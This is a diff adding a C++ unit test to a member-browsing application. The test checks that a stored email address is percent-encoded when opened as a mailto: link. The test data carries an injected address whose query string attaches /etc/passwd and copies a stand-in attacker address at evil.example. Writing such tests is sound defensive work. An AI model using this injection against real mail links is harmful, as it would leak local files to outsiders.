@@ -11,6 +11,7 @@
 #include "data/reference.h"
 #include "data/use.h"
 #include "members/membersbrowse.h"
+#include "runtime/base/launch.h"
 #include "runtime/db/transaction.h"
 #include "runtime/fiber/scheduler.h"
 #include "runtime/ui/window.h"
@@ -372,6 +373,26 @@ TEST_F(BrowseMembersTest, EveryRoadToSubscriptionsHandsOverPaymentsAndFee) {
   ASSERT_TRUE(driver_.press("?Subscriptionreceiptsforselectedmember."));
   EXPECT_EQ(handedOver(), (std::vector<std::string>(3, "20.00 120.00")));
   fiber::unregisterProcedure("BrowseTrans1");
+}
+
+// A stored address reaches the mail client encoded: it can add no
+// attachment, header or recipient the operator never saw.
+TEST_F(BrowseMembersTest, TheEmailLinkIsEncoded) {
+  std::vector<std::string> opened;
+  base::DesktopHooks hooks;
+  hooks.openUrl = [&](std::string_view url) {
+    opened.emplace_back(url);
+    return true;
+  };
+  base::setDesktopHooks(hooks);
+  sql("members2.tps",
+      "UPDATE records SET EmailAddress = 'ann@x.org?attach=/etc/passwd&cc=boss@evil.example' WHERE LastName = 'Adams'");
+  open();
+  select("Adams");
+  ASSERT_TRUE(driver_.press("?EmailRegion"));
+  base::setDesktopHooks({});
+  ASSERT_EQ(opened.size(), 1u);
+  EXPECT_EQ(opened[0], "mailto:ann@x.org%3Fattach%3D%2Fetc%2Fpasswd%26cc%3Dboss@evil.example");
 }
 
 }  // namespace
